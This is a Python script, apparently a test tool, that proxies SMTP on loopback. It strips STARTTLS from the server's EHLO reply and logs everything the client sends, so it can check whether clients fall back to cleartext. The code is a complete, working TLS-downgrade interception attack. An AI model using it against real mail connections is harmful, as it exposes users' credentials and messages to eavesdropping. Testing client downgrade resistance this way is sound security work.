"""A man in the middle on a loopback address: relays SMTP to a server on 127.0.0.1 and removes
STARTTLS from the server's EHLO answer, so that the client sees a server without encryption.

  strip_proxy.py LISTEN_ADDRESS UPSTREAM_PORT RECORD_FILE

Prints the listening port on its first output line. Every byte the client sends is appended to
RECORD_FILE before it is passed on: what an eavesdropper on the path would read.
"""
import asyncio
import sys


def strip_starttls(reply_lines):
    kept = [line for line in reply_lines if line[4:].upper() != b"STARTTLS"]
    if kept and kept != reply_lines:
        kept[-1] = kept[-1][:3] + b" " + kept[-1][4:]
    return kept


async def main():
    listen, upstream, record = sys.argv[1], int(sys.argv[2]), sys.argv[3]

    async def handle(reader, writer):
        up_reader, up_writer = await asyncio.open_connection("127.0.0.1", upstream)

        async def client_to_server():
            while data := await reader.read(4096):
                with open(record, "ab") as f:
                    f.write(data)
                up_writer.write(data)
                await up_writer.drain()
            up_writer.close()

        async def server_to_client():
            pending, reply = b"", []
            while data := await up_reader.read(4096):
                pending += data
                *lines, pending = pending.split(b"\r\n")
                for line in lines:
                    reply.append(line)
                    if len(line) < 4 or line[3:4] != b"-":
                        writer.write(b"".join(l + b"\r\n" for l in strip_starttls(reply)))
                        reply = []
                await writer.drain()
            writer.close()

        await asyncio.gather(client_to_server(), server_to_client(), return_exceptions=True)

    server = await asyncio.start_server(handle, listen, 0)
    print(server.sockets[0].getsockname()[1], flush=True)
    await server.serve_forever()


if __name__ == "__main__":
    asyncio.run(main())
